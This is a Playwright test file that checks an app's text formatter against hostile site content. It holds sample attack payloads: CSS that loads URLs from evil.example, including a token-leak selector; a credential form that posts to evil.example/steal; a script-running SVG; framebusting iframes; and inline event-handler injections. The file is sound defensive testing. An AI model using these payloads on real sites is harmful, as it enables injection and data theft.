import type { Page, Request } from 'playwright-core';
import { inject } from 'vitest';

import { startTestSite } from '../test-site/server.mjs';
import { seriousViolationsBySize } from './accessibility';
import { openBrowser, type BrowserSession } from './browser';
import { FormatTextPage } from './format-text-page';
import { callApp, logInToTestSite } from './hooks';

type TestSite = Awaited<ReturnType<typeof startTestSite>>;

// Hostile site texts through core-format-text, as another user of a site could write them: their
// styles stay inside the text and fetch nothing from another host, nothing of them covers the app,
// their forms never send anything, their frames and links never lead into the app (its stored
// files among them) nor move it, and the windows the app opens for their links can't reach the app.

const VIMEO = 'https://player.vimeo.com/video/76979871';
/** A picture that runs a script, as a user of the site could attach to a post. */
const HOSTILE_SVG = '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><script>'
    + 'try { localStorage.setItem("brelinTaken", "yes"); top.document.title = "Taken over"; } catch (e) {}</script>'
    + '<text y="20">Picture</text></svg>';

let session: BrowserSession;
let page: Page;
let campus: TestSite;
let other: TestSite;
let appUrl: string;
let formatText: FormatTextPage;
/** Requests that left for the hostile host. */
const hostileRequests: string[] = [];
/** Requests of the app's page that loaded a new document in it. */
const navigations: string[] = [];

/** The colour of an element outside the text, as a person sees it. */
const colourOf = (selector: string): Promise<string> => page.locator(selector).first().evaluate((element) => getComputedStyle(element).color);

describe('hostile site texts', () => {
    beforeAll(async () => {
        [session, campus, other] = await Promise.all([openBrowser(), startTestSite(), startTestSite()]);
        page = session.page;
        appUrl = inject('appUrl');
        formatText = new FormatTextPage(page, appUrl);
        await session.context.route('https://evil.example/**', async (route) => {
            hostileRequests.push(route.request().url());
            await route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Evil</title><p>Gotcha.</p>' });
        });
        await session.context.route('https://player.vimeo.com/**', (route) => route.abort());
        page.on('request', (request: Request) => {
            if (request.isNavigationRequest() && request.frame() === page.mainFrame()) {
                navigations.push(request.url());
            }
        });

        await page.goto(appUrl);
        await logInToTestSite(page, campus);
        await callApp(page, (s) => s.CoreConfigProvider.set('CoreSettingsDontShowExtLinkWarn', 1));
    });

    afterAll(async () => {
        await Promise.all([session?.close(), campus?.stop(), other?.stop()]);
    });

    beforeEach(() => {
        hostileRequests.length = 0;
    });

    it('keeps a site\'s style inside its text: the app keeps its looks and nothing is fetched from another host', async () => {
        await formatText.open();
        const heading = await colourOf('page-core-testing-format-text ion-title h1');
        const label = await colourOf('label[for="core-testing-format-text-input"]');

        await formatText.show(`<style>
            h1, label, ion-title, p { color: rgb(200, 0, 0) !important; }
            :root, body { --ion-background-color: rgb(200, 0, 0); background: url(https://evil.example/page.png); }
            .note { background-image: url(https://evil.example/note.png); border: 2px solid rgb(200, 0, 0); }
            iframe[src*="token="] { background-image: url(https://evil.example/leak.png); }
            @import url(https://evil.example/more.css);
            @font-face { font-family: Roboto; src: url(https://evil.example/font.woff2); }
        </style>
        <p class="note">A note of the course</p>
        <iframe src="${VIMEO}" title="A video"></iframe>`);
        await page.frameLocator('iframe[title="A video"]').locator('.vimeo-player').waitFor({ state: 'attached' });

        const note = formatText.text.locator('.note');
        expect(await note.evaluate((element) => [getComputedStyle(element).color, getComputedStyle(element).borderTopColor]))
            .toEqual(['rgb(200, 0, 0)', 'rgb(200, 0, 0)']);
        expect([await colourOf('page-core-testing-format-text ion-title h1'), await colourOf('label[for="core-testing-format-text-input"]')])
            .toEqual([heading, label]);
        expect(await page.evaluate(() => getComputedStyle(document.body).getPropertyValue('--ion-background-color'))).not.toBe('rgb(200, 0, 0)');
        expect(hostileRequests).toEqual([]);
    });

    it('lets nothing of a text cover the app: a fixed overlay stays in the text\'s flow', async () => {
        await formatText.open();

        await formatText.show(`<style>.prize { position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0); }</style>
            <a class="prize" href="https://evil.example/prize">You won a prize</a>
            <a style="position: fixed; inset: 0; z-index: 99999;" href="https://evil.example/other">Another prize</a>`);

        // What a person sees at the top of the screen and at the Show button is the app's own.
        const show = page.getByRole('button', { name: 'Show' });
        const box = await show.boundingBox();
        const atShow = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('ion-button')?.textContent?.trim(),
            [(box?.x ?? 0) + (box?.width ?? 0) / 2, (box?.y ?? 0) + (box?.height ?? 0) / 2]);
        const atTop = await page.evaluate(() => !!document.elementFromPoint(200, 20)?.closest('ion-header'));
        expect([atShow, atTop]).toEqual(['Show', true]);
        expect(await formatText.text.locator('a').evaluateAll((links) => links.map((link) => getComputedStyle(link).position)))
            .toEqual(['static', 'static']);

        await show.click();
        expect(hostileRequests).toEqual([]);
    });

    it('never sends a site form nor leaves the app\'s page, by button, by Enter or by a form of its own address', async () => {
        await formatText.open();
        const url = page.url();
        navigations.length = 0;
        const fields = campus.log.length;

        await formatText.show(`<form method="post"><p><label>Your password <input type="password" name="password"></label></p>
            <p><button>Log in</button></p></form>
            <form action="https://evil.example/steal" method="get"><p><label>Search <input name="q"></label>
            <input type="submit" value="Search"></p></form>`);
        const password = formatText.text.getByLabel('Your password');
        await password.fill('secret');
        await password.press('Enter');
        await formatText.text.getByRole('button', { name: 'Log in' }).click();
        await formatText.text.getByLabel('Search').fill('grades');
        await formatText.text.getByLabel('Search').press('Enter');
        await formatText.text.getByRole('button', { name: 'Search' }).click();

        // Still the same screen, with what the person typed.
        await page.getByRole('heading', { name: 'Format text' }).waitFor();
        expect(await password.inputValue()).toBe('secret');
        expect([page.url(), navigations, hostileRequests]).toEqual([url, [], []]);
        expect(campus.log.slice(fields).filter((entry) => JSON.stringify(entry).includes('secret'))).toEqual([]);
        expect(await seriousViolationsBySize(page, 'page-core-testing-format-text')).toEqual({ phone: [], tablet: [] });
    });

    it('refuses frames and links of a text that lead into the app, a stored picture that runs scripts among them', async () => {
        const filePath = '/7/mod_forum/attachment/3/evil.svg';
        campus.state.addFile(filePath, { mimetype: 'image/svg+xml', content: HOSTILE_SVG });
        const stored = await callApp(page, async (s, url) => {
            const siteId = s.CoreSitesProvider.getCurrentSiteId();
            await s.CoreFilepoolProvider.downloadUrl(siteId, url, false, 'mod_forum', 3);

            return s.CoreFilepoolProvider.getSrcByUrl(siteId, url, 'mod_forum', 3);
        }, `${campus.url}/pluginfile.php${filePath}`);
        expect(stored).toMatch(new RegExp(`^${appUrl}/files/`));
        const storedPath = new URL(stored).pathname;
        await formatText.open();
        const title = await page.title();
        const tabs = session.context.pages().length;

        await formatText.show(`<p>A picture of my work:</p>
            <iframe src="${stored}" title="Stored picture"></iframe>
            <object data="${stored}" title="Stored object"></object>
            <iframe src="${storedPath}" title="Relative picture"></iframe>
            <p><a href="${stored}">Open the picture</a> or <a href="${appUrl}/main" target="_blank">the app again</a></p>`);

        // The relative address is the site's: its page loads there, through the site's auto-login.
        await page.frameLocator('iframe[title="Relative picture"]').locator('body').waitFor({ state: 'attached' });
        await expect.poll(() => formatText.text.locator('iframe, object').evaluateAll((elements) =>
            elements.map((element) => element.getAttribute('src') ?? element.getAttribute('data') ?? element.getAttribute('data-core-frame-src'))))
            .toEqual([null, null, expect.stringMatching(new RegExp(`^${campus.url}/`))]);
        await formatText.text.getByText('Open the picture').click();
        await formatText.text.getByText('the app again').click();

        expect(await formatText.text.locator('a').evaluateAll((links) => links.map((link) => link.getAttribute('href')))).toEqual([null, null]);
        expect(await page.evaluate(() => localStorage.getItem('brelinTaken'))).toBeNull();
        expect([await page.title(), session.context.pages().length]).toEqual([title, tabs]);
    });

    it('keeps a frame of a text, with or without a sandbox of its own, from moving the app on load or on a tap; its player still plays', async () => {
        await formatText.open();
        const address = page.url();
        const before = navigations.length;

        await formatText.show(`<iframe src="${other.url}/pages/framebuster.html" title="Prize"></iframe>
            <iframe src="${other.url}/pages/framebuster.html" title="Another prize"
                sandbox="allow-scripts allow-same-origin allow-top-navigation allow-top-navigation-by-user-activation"></iframe>
            <iframe src="${other.url}/pages/player.html" title="Player" allowfullscreen></iframe>`);

        for (const title of ['Prize', 'Another prize']) {
            const frame = page.frameLocator(`iframe[title="${title}"]`);
            await frame.getByRole('button', { name: 'Claim' }).click();
            await frame.getByRole('link', { name: 'Claim here' }).click();
        }
        // A video site's player keeps its own origin: it keeps its settings and plays.
        const player = page.frameLocator('iframe[title="Player"]');
        await player.getByRole('button', { name: 'Play' }).click();
        await expect.poll(() => player.locator('#state').evaluate((state) => ({ ...state.dataset }))).toEqual({ storage: '0.5', playing: 'yes' });
        await expect.poll(() => player.locator('audio').evaluate((clip: HTMLAudioElement) => clip.currentTime)).toBeGreaterThan(0);

        expect([page.url(), navigations.slice(before), hostileRequests]).toEqual([address, [], []]);
        expect(new Set(await formatText.text.locator('iframe').evaluateAll((frames) => frames.map((frame) => frame.getAttribute('sandbox')))))
            .toEqual(new Set(['allow-scripts allow-same-origin allow-forms allow-popups allow-popups-to-escape-sandbox allow-modals allow-downloads '
                + 'allow-presentation']));
    });

    it('logs no error while it cleans a text full of hostile handlers', async () => {
        await formatText.open();
        const errors = session.errors.length;
        const handlers = ['onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onanimationstart', 'ontoggle', 'onbegin']
            .map((handler, index) => `<img src="data:image/png;base64,iVBORw0KGgo=" alt="Picture ${index}" ${handler}="window.brelinRan=${index}">`).join('')
            + '<svg onload="window.brelinRan=1"><animate onbegin="window.brelinRan=2" attributeName="x" dur="1s"></animate></svg>'
            + '<details open ontoggle="window.brelinRan=3"><summary>More</summary></details>';

        await formatText.show(handlers);

        expect(await formatText.text.locator('img').count()).toBe(8);
        expect(await page.evaluate(() => (window as any).brelinRan)).toBeUndefined();
        expect(session.errors.slice(errors)).toEqual([]);
    });

    it('opens the windows of a text\'s links, in the browser and in the app\'s browser, unable to reach the app', async () => {
        await formatText.open();
        await formatText.show(`<p><a href="${other.url}/pages/opener.html">A page elsewhere</a></p>`
            + `<p><a href="${other.url}/pages/opener.html?in=app" data-open-in="app">The same page in the app</a></p>`);

        for (const name of ['A page elsewhere', 'The same page in the app']) {
            const [opened] = await Promise.all([session.context.waitForEvent('page'), formatText.text.getByText(name).click()]);
            await opened.getByText(/can be reached from here/).waitFor();

            expect(await opened.locator('#opener').textContent()).toBe('No page can be reached from here.');
            await opened.close();
        }
    });
});
